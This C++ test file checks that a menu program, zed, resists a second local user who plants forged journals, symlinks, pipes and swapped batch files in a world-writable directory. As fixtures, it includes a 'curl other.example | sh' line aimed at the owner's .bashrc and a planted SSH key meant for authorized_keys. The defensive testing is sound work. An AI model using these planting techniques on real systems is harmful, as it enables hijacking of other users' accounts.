// A menu in a directory every user may write (mode 1777), and another user who plants files there to
// steer the owner's zed: journals that name other files, a huge journal, pipes, links and empty files. Each
// of zed's operations on the menu (the menu program's load and save, export, import, a launch) leaves every
// file of the owner's as it was, byte for byte. Another spelling of the menu, a menu only another user has
// there, and a launch batch a team member swapped are neither taken nor run. As root, the users are switched
// to by number.
#include <grp.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "host/commit_journal.h"
#include "testsupport/child_process.h"
#include "testsupport/reachable_copies.h"
#include "testsupport/scratch_dir.h"

namespace zed {
namespace {

namespace fs = std::filesystem;

constexpr uid_t kOwner = 4242, kOther = 4243;

void writeFile(const std::string& path, const std::string& bytes) { std::ofstream(path, std::ios::binary) << bytes; }

std::string readFile(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

// What another user plants in the shared directory, and what the owner then does there.
struct Plant {
  const char* name;
  std::function<void()> plant;
};
struct Operation {
  const char* name;
  std::function<std::string()> run;  // "" when it ended as it should
};

class SharedMenuTest : public ::testing::Test {
 protected:
  void SetUp() override {
    if (::geteuid() != 0) GTEST_SKIP() << "needs root, to act as two users";
    fs::permissions(root.path(), fs::perms(0755));
    fs::create_directory(shared);
    fs::permissions(shared, fs::perms(01777));
    fs::create_directory(home);
    ASSERT_EQ(::chown(home.c_str(), kOwner, kOwner), 0);
    fs::permissions(home, fs::perms(0700));
    menuText = runChild({programs / "zed", "--export", std::string(ZED_SOURCE_DIR) + "/samples/DEFLTMNU.ZDL"}).out;
    ASSERT_FALSE(menuText.empty());
    ForkEnd made = runForked({false, false, kOwner}, [&] {
      fs::create_directories(home + "/.ssh");
      writeFile(bashrc, "the owner's shell setup\n");
      writeFile(keys, "ssh-ed25519 the owner's key\n");
      return asOwner({programs / "zed", "--import", "-", menu}, menuText).status;
    });
    ASSERT_EQ(made.exitCode, 0);
  }

  // A program run as the owner (from a child already switched to the owner).
  ChildResult asOwner(const std::vector<std::string>& args, const std::string& input = "") const {
    ChildOptions options;
    options.input = input;
    options.env = {"HOME=" + home, "XDG_STATE_HOME=" + home + "/state", "TERM=xterm"};
    options.dropPrefix = {"ZED_", "XDG_"};
    return runChild(args, options);
  }

  // The owner's files and what they hold, and the names of the owner's files in the shared directory.
  std::map<std::string, std::string> ownersFiles() const {
    std::map<std::string, std::string> files;
    for (const std::string& f : {bashrc, keys, menu, batch}) files[f] = readFile(f);
    for (const auto& e : fs::directory_iterator(shared)) {
      struct stat st;
      if (::lstat(e.path().c_str(), &st) == 0 && st.st_uid == kOwner) files[e.path().string()] += "";
    }
    return files;
  }

  // A journal the other user writes, as a commit would, under a name a commit would give it.
  void plantJournal(const std::vector<JournalEntry>& entries) const {
    writeFile(journalNameBeside(menu, randomPart()), encodeJournal(entries));
  }

  std::vector<Plant> plants() const {
    const std::vector<Plant> plants = {
        {"a journal that would put the other user's key into the owner's authorized keys",
         [&] {
           // The owner's public key is no secret; the new file is the other user's, in the shared directory.
           const std::string fresh = shared + "/.authorized_keys." + randomPart() + ".zed-new";
           plantJournal({{keys, fresh, "ssh-ed25519 the owner's key\n", "ssh-ed25519 the other user's key\n"}});
           writeFile(fresh, "ssh-ed25519 the other user's key\n");
         }},
        {"a journal that would roll the owner's shell setup back to the other user's text",
         [&] {
           plantJournal({{bashrc, "", "curl other.example | sh\n", "the owner's shell setup\n"},
                         {menu, freshNameFor(menu, randomPart()), readFile(menu), "never written"}});
         }},
        {"a journal of the pair from a user who may not write it",
         [&] {
           const std::string fresh = freshNameFor(menu, randomPart());
           plantJournal({{menu, fresh, readFile(menu), "the other user's menu"}});
           writeFile(fresh, "the other user's menu");
         }},
        {"a sparse journal of 100 GB",
         [&] {
           const std::string journal = journalNameBeside(menu, randomPart());
           writeFile(journal, "zed journal 2\n");
           fs::resize_file(journal, 100ull << 30);
         }},
        {"named pipes",
         [&] {
           for (const std::string& p : {journalNameBeside(menu, randomPart()), freshNameFor(menu, randomPart()),
                                        freshNameFor(batch, randomPart()), shared + "/.DEFLTMNU.BAT.zed-lock"})
             ASSERT_EQ(::mkfifo(p.c_str(), 0666), 0);
         }},
        {"links to the owner's files",
         [&] {
           fs::create_symlink(bashrc, journalNameBeside(menu, randomPart()));
           fs::create_symlink(keys, freshNameFor(batch, randomPart()));
           fs::create_symlink(bashrc, shared + "/.DEFLTMNU.ZDL.zed-lock");
         }},
        {"empty files",
         [&] {
           for (const std::string& p : {journalNameBeside(menu, randomPart()), freshNameFor(menu, randomPart()),
                                        freshNameFor(batch, randomPart())})
             writeFile(p, "");
         }},
    };
    return plants;
  }

  std::vector<Operation> operations() const {
    auto expect = [](const ChildResult& r, int status, const std::string& out) {
      if (r.status != status) return "status " + std::to_string(r.status) + ": " + r.err;
      if (r.out.find(out) == std::string::npos) return "no \"" + out + "\" in: " + r.out + r.err;
      return std::string();
    };
    const std::vector<std::string> sim{programs / "zd-sim",
                                       "--drive",
                                       "C=" + shared,
                                       "--env",
                                       "ZDCT=Z",
                                       "--env",
                                       "PATH=C:\\",
                                       "--env",
                                       "XDG_STATE_HOME=" + home + "/state",
                                       "--keys",
                                       "-",
                                       "--screen"};
    const std::vector<Operation> operations = {
        {"the menu program's load", [=, this] { return expect(asOwner(sim, "Wait 1\n"), 124, "List this directory"); }},
        {"the menu program's save",
         [=, this] { return expect(asOwner(sim, "Alt-E\nAlt-Q\nDown\nDown\nEnter\n"), 3, ""); }},
        {"zed --export",
         [=, this] {
           ChildResult r = asOwner({programs / "zed", "--export", menu});
           return r.out != menuText ? "exported: " + r.out + r.err : expect(r, 0, "");
         }},
        {"zed --import",
         [=, this] {
           return expect(asOwner({programs / "zed", "--import", "-", menu}, menuText), 0, "");
         }},
        {"a launch",
         [=, this] {
           // The first item, then space at its pause, then ESC, in a terminal of its own.
           const std::string typed = "sleep 2; printf '\\r'; sleep 2; printf ' '; sleep 2; printf '\\033'; sleep 1";
           return expect(
               asOwner({"/bin/sh", "-c",
                        "(" + typed + ") | (cd \"$0\" && exec timeout 60 script -qec \"$1 --dry-run /Z\" /dev/null)",
                        shared, programs / "zed"}),
               0, "Would start");
         }},
    };
    return operations;
  }

  // Plants `plants` as the other user, runs `op` as the owner, and checks that the owner's files stay as
  // they were; the other user's files go after.
  void expectUntouched(const std::vector<Plant>& planted, const Operation& op) const {
    const std::map<std::string, std::string> before = ownersFiles();
    ASSERT_EQ(runForked({false, false, kOther},
                        [&] {
                          for (const Plant& p : planted) p.plant();
                          return ::testing::Test::HasFailure() ? 1 : 0;
                        })
                  .exitCode,
              0);
    ForkEnd end = runForked({false, false, kOwner}, [&] {
      std::ofstream(home + "/outcome") << op.run();
      return 0;
    });
    EXPECT_EQ(end.exitCode, 0);
    EXPECT_EQ(readFile(home + "/outcome"), "");
    EXPECT_EQ(ownersFiles(), before);
    for (const auto& e : fs::directory_iterator(shared)) {
      struct stat st;
      if (::lstat(e.path().c_str(), &st) == 0 && st.st_uid == kOther) fs::remove(e.path());
    }
  }

  // Runs `body` as `uid` with the groups `groups` (its own first), in a forked child; its exit code.
  static int asMember(uid_t uid, const std::vector<gid_t>& groups, const std::function<int()>& body) {
    return runForked({},
                     [&] {
                       ::umask(002);  // a team's files are the group's to write
                       if (::setgroups(groups.size(), groups.data()) != 0 ||
                           ::setresgid(groups[0], groups[0], groups[0]) != 0 || ::setresuid(uid, uid, uid) != 0)
                         return 255;
                       return body();
                     })
        .exitCode;
  }

  // The owner (in the group `team` too) chooses the first item of the menu `switches` name in `dir` in a dry
  // run of zed in a terminal of its own, answers its pause with a space and leaves with ESC: what zed said.
  std::string ownersLaunch(const std::string& dir, const std::string& switches, gid_t team = kOwner) const {
    const std::string said = home + "/said";
    const int code = asMember(kOwner, {kOwner, team}, [&] {
      const std::string typed = "sleep 1; printf '\\r'; sleep 1; printf ' '; sleep 1; printf '\\033'; sleep 1";
      ChildResult r = asOwner(
          {"/bin/sh", "-c",
           "(" + typed + ") | (cd \"$0\" && exec timeout 60 script -qec \"$1 --dry-run " + switches + "\" /dev/null)",
           dir, programs / "zed"});
      std::ofstream(said) << r.out << r.err;
      return 0;
    });
    return code == 0 ? readFile(said) : "could not switch to the owner";
  }

  // The owner may not reach the build tree (a clone in root's 0700 home): the programs run from copies.
  const ReachableCopies programs{{std::string(ZED_BINARY_DIR) + "/bin/zed",
                                  std::string(ZED_BINARY_DIR) + "/bin/zd-menu",
                                  std::string(ZED_BINARY_DIR) + "/app/zd-sim"}};
  ScratchDir root;
  const std::string shared = root.str() + "/shared", home = root.str() + "/home";
  const std::string menu = shared + "/DEFLTMNU.ZDL", batch = shared + "/DEFLTMNU.BAT";
  const std::string bashrc = home + "/.bashrc", keys = home + "/.ssh/authorized_keys";
  std::string menuText;
};

// Each planted file, then each of the owner's operations but a launch.
TEST_F(SharedMenuTest, NothingAnotherUserPlantsChangesTheOwnersFiles) {
  for (const Plant& p : plants())
    for (const Operation& op : operations()) {
      if (std::string(op.name) == "a launch") continue;
      SCOPED_TRACE(std::string(p.name) + ", then " + op.name);
      expectUntouched({p}, op);
    }
}

// A launch, which takes a terminal and the keys of a user, after every planted file at once.
TEST_F(SharedMenuTest, NothingAnotherUserPlantsChangesTheOwnersFilesInALaunch) {
  for (const Operation& op : operations())
    if (std::string(op.name) == "a launch") expectUntouched(plants(), op);
}

// What the owner is told of another user's journal: one line that says where it is.
TEST_F(SharedMenuTest, AJournalLeftAloneIsNamedInOneLine) {
  const std::string journal = journalNameBeside(menu, randomPart());
  ASSERT_EQ(runForked({false, false, kOther},
                      [&] {
                        writeFile(journal, "");
                        return 0;
                      })
                .exitCode,
            0);
  for (const std::vector<std::string>& args : {std::vector<std::string>{programs / "zed", "--export", menu},
                                               std::vector<std::string>{programs / "zed", "--import", "-", menu}}) {
    SCOPED_TRACE(args[1]);
    ForkEnd end = runForked({false, false, kOwner}, [&] {
      ChildResult r = asOwner(args, menuText);
      std::ofstream(home + "/err") << r.err;
      return r.status;
    });
    EXPECT_EQ(end.exitCode, 0);
    EXPECT_EQ(readFile(home + "/err"), "zed: " + journal + ": left alone (another user's unfinished journal)\n");
  }
}

// Another user's copy of the menu under another spelling (the one a user types on Linux) is not the menu a
// launch shows or runs, and a menu only another user has there is passed over, and said.
TEST_F(SharedMenuTest, AnotherSpellingOfTheMenuIsNeverTakenInALaunch) {
  std::string theirs = menuText;
  theirs.replace(theirs.find("file = \"bash\""), 13, "file = \"date\"");
  // Made in a directory of the other user's own, then copied in: through zed, a name in another case would
  // be the owner's file.
  const std::string made = root.str() + "/made";
  fs::create_directory(made);
  ASSERT_EQ(::chown(made.c_str(), kOther, kOther), 0);
  ASSERT_EQ(runForked({false, false, kOther},
                      [&] {
                        if (asOwner({programs / "zed", "--import", "-", made + "/X.ZDL"}, theirs).status != 0) return 1;
                        for (const char* to : {"/defltmnu", "/OTHER"})
                          for (const char* ext : {".ZDL", ".BAT"}) fs::copy_file(made + "/X" + ext, shared + to + ext);
                        return 0;
                      })
                .exitCode,
            0);
  ASSERT_TRUE(fs::exists(shared + "/defltmnu.BAT"));
  const std::map<std::string, std::string> before = ownersFiles();
  const std::string spelled = ownersLaunch(shared, "/Z /S defltmnu");
  EXPECT_NE(spelled.find("Program line: bash"), std::string::npos) << spelled;
  EXPECT_EQ(spelled.find("Program line: date"), std::string::npos) << spelled;
  EXPECT_NE(spelled.find("zed: " + shared + "/defltmnu.ZDL was passed over: it belongs to uid 4243"), std::string::npos)
      << spelled;
  const std::string only = ownersLaunch(shared, "/Z /S OTHER");
  EXPECT_NE(only.find("zed: " + shared +
                      "/OTHER.ZDL was passed over: it belongs to uid 4243, neither to you nor to "
                      "root, in a directory users outside your groups may write"),
            std::string::npos)
      << only;
  EXPECT_EQ(only.find("Program line"), std::string::npos) << only;
  EXPECT_EQ(only.find("found no launch batch"), std::string::npos) << only;  // the error screen's line says so
  EXPECT_EQ(ownersFiles(), before);
}

// In a directory of the owner's team (2775), another member swaps the launch batch: the item is not run, and
// zed names the file, its owner and the way to write it anew; after the owner's save, it runs again.
TEST_F(SharedMenuTest, ASwappedLaunchBatchInATeamDirectoryRunsNoItem) {
  constexpr gid_t kTeam = 4300;
  const std::string team = root.str() + "/team", teamMenu = team + "/TEAM.ZDL", teamBatch = team + "/TEAM.BAT";
  fs::create_directory(team);
  ASSERT_EQ(::chown(team.c_str(), 0, kTeam), 0);
  ASSERT_EQ(::chmod(team.c_str(), 02775), 0);
  auto import = [&](uid_t user) {
    return asMember(user, {user, kTeam}, [&] {
      return asOwner({programs / "zed", "--import", "-", teamMenu}, menuText).status;
    });
  };
  ASSERT_EQ(import(kOwner), 0);
  const std::string menuBytes = readFile(teamMenu);
  ASSERT_EQ(asMember(kOther, {kOther, kTeam},
                     [&] {
                       fs::rename(teamBatch, team + "/old.BAT");
                       writeFile(teamBatch, "@ECHO OFF\r\ndate\r\n");
                       return 0;
                     }),
            0);
  const std::string refused = ownersLaunch(team, "/Z /S TEAM", kTeam);
  EXPECT_NE(refused.find(teamBatch +
                         " (owned by uid 4243) is not the launch batch a save of TEAM.ZDL beside it "
                         "writes, and someone else may have written it: it belongs to uid 4243, neither "
                         "to you nor to root; the item was not started. zed --export " +
                         teamMenu + " | zed --import - " + teamMenu + ", or a save in the editor, writes it anew."),
            std::string::npos)
      << refused;
  EXPECT_EQ(refused.find("Program line"), std::string::npos) << refused;
  EXPECT_EQ(readFile(teamMenu), menuBytes);
  EXPECT_EQ(readFile(team + "/old.BAT").substr(0, 9), "@ECHO OFF");

  // The member's own save of the menu, menu and batch agreeing, is the team's: it runs.
  ASSERT_EQ(import(kOther), 0);
  const std::string ran = ownersLaunch(team, "/Z /S TEAM", kTeam);
  EXPECT_NE(ran.find("Program line: bash"), std::string::npos) << ran;
}

}  // namespace
}  // namespace zed
